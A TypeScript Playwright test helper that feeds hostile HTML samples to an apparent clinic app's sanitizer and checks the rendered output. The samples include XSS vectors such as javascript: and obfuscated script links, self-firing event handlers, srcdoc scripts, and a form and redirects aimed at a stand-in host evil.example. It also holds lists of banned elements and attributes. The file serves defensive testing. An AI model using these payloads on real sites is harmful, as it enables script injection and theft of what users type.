/*
 * Supplies hostile markup samples and the checks that go with them. The samples come from a JSON
 * corpus and from a hand-written list that also states what must survive. Two checks watch for
 * effects: a trap in the page that records calls to dialog and window functions, and listeners on
 * the Playwright side that record dialogs, popups, frames, navigations and foreign requests. A
 * third reads the rendered bodies and returns their faults as text, an empty list meaning none.
 * The trap and the listeners must be in place before the samples are drawn.
 */
import { readFileSync } from 'node:fs';
import { resolve } from 'node:path';
import type { Locator, Page } from '@playwright/test';

/**
 * An expectation left out is not checked, but an empty hrefs list or a pictures count of 0 is.
 * Corpus cases carry none, so only the general rules apply to them.
 */
export interface MarkupCase {
  title: string;
  payload: string;
  /** Texts the body must still show. */
  keeps?: string[];
  /** The links left tappable, in order. */
  hrefs?: string[];
  /** How many pictures the body shows. */
  pictures?: number;
}

/** The public corpus of hostile markup (many samples are benign markup that must survive). */
export const CORPUS: MarkupCase[] = (
  JSON.parse(readFileSync(resolve('tests/fixtures/xss/vectors.json'), 'utf8')) as { title?: string; payload: string }[]
).map((v, i) => ({ title: v.title ?? `corpus ${i}`, payload: v.payload }));

/**
 * Uses single quotes inside so that it fits the double-quoted attributes below. With the trap
 * installed, a run is recorded as "alert(rule)".
 */
const TRAP = "alert('rule')";

/** Our own element rules: what a clinic body may hold and what becomes of it. */
export const ELEMENT_RULES: MarkupCase[] = [
  {
    title: 'a form and its inputs that would send what is typed to an outside site',
    payload:
      '<form action="https://evil.example/steal" method="post"><label>เลขบัตร <input name="idCard"></label>' +
      '<select name="s"><option>a</option></select><textarea name="t">พิมพ์</textarea>' +
      `<button type="submit">ส่งข้อมูล</button><button formaction="javascript:${TRAP}">อีกปุ่ม</button></form>`,
    keeps: ['เลขบัตร', 'ส่งข้อมูล'],
  },
  {
    title: 'overlay styles in every spelling',
    payload:
      '<div style="position: fixed; inset: 0; z-index: 99999; background: red">ทับทั้งจอ</div>' +
      '<div style="POSITION:Absolute;top:-500px;left:0">ลอยขึ้นไป</div>' +
      '<p style="position : sticky ; top:0">ติดหัว</p><span style="position:fixed!important">สำคัญ</span>',
    keeps: ['ทับทั้งจอ', 'ลอยขึ้นไป', 'ติดหัว', 'สำคัญ'],
  },
  {
    title: 'a base address and a refresh that would move the app elsewhere',
    payload:
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">' +
      '<link rel="stylesheet" href="https://evil.example/x.css"><style>body{display:none}</style><p>ยังอยู่</p>',
    keeps: ['ยังอยู่'],
  },
  {
    title: 'links: only http, https, mailto and tel stay tappable',
    payload:
      '<a href="https://velmora.example/a" target="_top">เว็บ</a><a href="http://velmora.example/b">เว็บ2</a>' +
      '<a href="mailto:desk@velmora.example">อีเมล</a><a href="tel:021112233">โทร</a>' +
      `<a href="javascript:${TRAP}">js</a><a href="JaVa&#x09;ScRiPt:${TRAP}">js2</a><a href="vbscript:msgbox(1)">vb</a>` +
      '<a href="data:text/html,<script>alert(1)</script>">data</a><a href="intent://x#Intent;end">intent</a>' +
      '<a href="file:///etc/passwd">file</a><a href="/inside">rel</a><a href="//evil.example/x">proto</a>' +
      '<a href="sms:0811111111">sms</a><a href="https://velmora.example/p" ping="https://evil.example/ping">ping</a>',
    keeps: ['เว็บ', 'intent', 'proto'],
    hrefs: [
      'https://velmora.example/a',
      'http://velmora.example/b',
      'mailto:desk@velmora.example',
      'tel:021112233',
      'https://velmora.example/p',
    ],
  },
  {
    title: 'pictures: only http(s) and data:image sources, from any element',
    payload:
      '<img src="https://files.invalid/a.png"><iframe src="https://files.invalid/frame.png"></iframe>' +
      '<img src="data:image/png;base64,iVBORw0KGgo="><img src="javascript:alert(1)"><img src="/relative.png">' +
      `<img src="x" onerror="${TRAP}"><img src="data:text/html,x"><iframe src="javascript:${TRAP}"></iframe>` +
      '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe><iframe></iframe>' +
      '<img srcset="https://evil.example/s.png 1x">',
    pictures: 3,
  },
  {
    title: 'objects, embeds, scripts and svg',
    payload:
      `<object data="data:text/html,<script>${TRAP}</script>"></object><embed src="https://evil.example/x.swf">` +
      `<script>${TRAP}</script><svg><script>${TRAP}</script><animate onbegin="${TRAP}"></animate></svg>` +
      `<math><mtext><a href="javascript:${TRAP}">m</a></mtext></math><p>ข้อความ</p>`,
    keeps: ['ข้อความ'],
  },
  {
    title: 'handlers that fire by themselves',
    payload:
      `<details open ontoggle="${TRAP}"><summary>รายละเอียด</summary>x</details>` +
      `<div tabindex="0" autofocus onfocus="${TRAP}">โฟกัส</div><video src="x" onerror="${TRAP}"></video>` +
      `<body onload="${TRAP}"><marquee onstart="${TRAP}">วิ่ง</marquee><div popover id="p" onbeforetoggle="${TRAP}">pop</div>`,
    keeps: ['รายละเอียด', 'โฟกัส'],
  },
];

/** Installs the trap every sample would spring if any of it ran. */
export async function installTrap(page: Page): Promise<void> {
  // Init scripts run in documents loaded after this call, ahead of their own scripts, so install
  // the trap before navigating. A new document starts with an empty record.
  await page.addInitScript(() => {
    const w = window as unknown as Record<string, unknown> & { __xss: string[] };
    w.__xss = [];
    for (const name of ['alert', 'confirm', 'prompt', 'print', 'open'])
      w[name] = (...args: unknown[]) => void w.__xss.push(`${name}(${args.map(String).join(',')})`);
  });
}

/**
 * What is wrong with each rendered body (the .html-content boxes, one per case and in its order), by
 * the rules every rendered body keeps; all are read in one call.
 */
export function bodyFaults(bodies: Locator, cases: MarkupCase[]): Promise<string[][]> {
  return bodies.evaluateAll((boxes, all) => {
    // Cases are matched to boxes by index alone, so a differing count would blame the wrong
    // sample. The result is then a single list, whatever the number of cases.
    if (boxes.length !== all.length) return [[`${boxes.length} bodies drawn for ${all.length} samples`]];
    return boxes.map((box, i) => {
      const expected = all[i];
      const faults: string[] = [];
      const banned = box.querySelectorAll(
        'script, iframe, frame, frameset, object, embed, applet, form, input, button, textarea, select, base, link, meta, style, svg, math, dialog, template, portal',
      );
      for (const el of banned) faults.push(`element <${el.tagName.toLowerCase()}> left in the body`);
      // Looks at the whole document, since a base element anywhere changes how relative addresses
      // resolve. One such element is reported for every box.
      if (document.querySelector('base')) faults.push('a <base> reached the document');
      for (const el of box.querySelectorAll('*')) {
        for (const attr of el.attributes) {
          if (/^on/i.test(attr.name)) faults.push(`handler ${attr.name} on <${el.tagName.toLowerCase()}>`);
          if (['target', 'action', 'formaction', 'srcdoc', 'srcset', 'ping', 'popover', 'autofocus'].includes(attr.name))
            faults.push(`attribute ${attr.name} on <${el.tagName.toLowerCase()}>`);
        }
        // Picture boxes and what they contain may be positioned; their attributes have already
        // been checked above.
        if (el.closest('.network-image')) continue;
        // The computed value catches any spelling, such as "POSITION:Absolute" or
        // "fixed!important", and positions that come from a stylesheet.
        const position = getComputedStyle(el).position;
        // An element without a box (<source>, <track>) has no position.
        if (position && position !== 'static' && position !== 'relative') faults.push(`<${el.tagName.toLowerCase()}> positioned ${position}`);
      }
      // Reads the attribute as written. The href property would resolve "/inside" to a full http
      // address, and the scheme test below would let it pass.
      const hrefs = [...box.querySelectorAll('a[href]')].map((a) => a.getAttribute('href')!);
      for (const href of hrefs) if (!/^(https?:|mailto:|tel:)/i.test(href)) faults.push(`link to ${href}`);
      for (const el of box.querySelectorAll('[src]')) {
        const src = el.getAttribute('src')!;
        const picture = el.matches('img.network-image__img') && /^(https?:|data:image\/)/i.test(src);
        // Two kinds of element may carry a src: a network-image__img with an http(s) or data:image
        // source, and a network-image__none with any source. The slice keeps a long data: address
        // from flooding the message.
        if (!picture && !el.matches('img.network-image__none')) faults.push(`<${el.tagName.toLowerCase()}> with source ${src.slice(0, 80)}`);
      }
      const text = box.textContent ?? '';
      // textContent includes text hidden by CSS, so this proves the words are still in the body,
      // not that they can be seen.
      for (const kept of expected.keeps ?? []) if (!text.includes(kept)) faults.push(`text "${kept}" lost`);
      if (expected.hrefs && JSON.stringify(hrefs) !== JSON.stringify(expected.hrefs)) faults.push(`links ${JSON.stringify(hrefs)}`);
      const pictures = box.querySelectorAll('.network-image').length;
      if (expected.pictures !== undefined && pictures !== expected.pictures) faults.push(`${pictures} pictures`);
      return faults;
    });
  }, cases);
}

/**
 * Watches the page for anything a body could make happen outside itself: dialogs, new windows,
 * frames, navigations and requests to hosts other than the app and its backend. Requests for
 * pictures the body shows on purpose (any https host) are asked for separately by `pictureUrls`.
 */
export function watchOutside(page: Page, ownHosts: string[]) {
  const events: string[] = [];
  const foreign: { url: string; type: string }[] = [];
  // Once a dialog listener exists, Playwright no longer dismisses dialogs itself, and the page
  // would hang on one left open.
  page.on('dialog', (dialog) => {
    events.push(`dialog ${dialog.type()} ${dialog.message()}`);
    void dialog.dismiss();
  });
  page.on('popup', (popup) => events.push(`popup ${popup.url()}`));
  page.on('frameattached', (frame) => events.push(`frame ${frame.url()}`));
  page.on('framenavigated', (frame) => {
    // The host includes a port that is not the scheme's default, so ownHosts needs entries such as
    // "localhost:5173". Navigations of child frames are passed over.
    if (frame === page.mainFrame() && !ownHosts.includes(new URL(frame.url()).host)) events.push(`navigated to ${frame.url()}`);
  });
  page.on('request', (request) => {
    const url = new URL(request.url());
    // data: and blob: addresses never leave the browser and are skipped. The resource type lets a
    // caller tell pictures from other requests.
    if (/^https?:$/.test(url.protocol) && !ownHosts.includes(url.host)) foreign.push({ url: request.url(), type: request.resourceType() });
  });
  // These are the live arrays, which keep filling after the return, so read them once the actions
  // under test are done.
  return { events, foreign };
}

/** The addresses of the pictures a rendered body shows. */
export function pictureUrls(body: Locator): Promise<string[]> {
  // The src property gives the resolved address, in the form request.url() reports. evaluateAll
  // does not wait, so the pictures must already be drawn.
  return body.locator('img.network-image__img').evaluateAll((imgs) => imgs.map((img) => (img as HTMLImageElement).src));
}
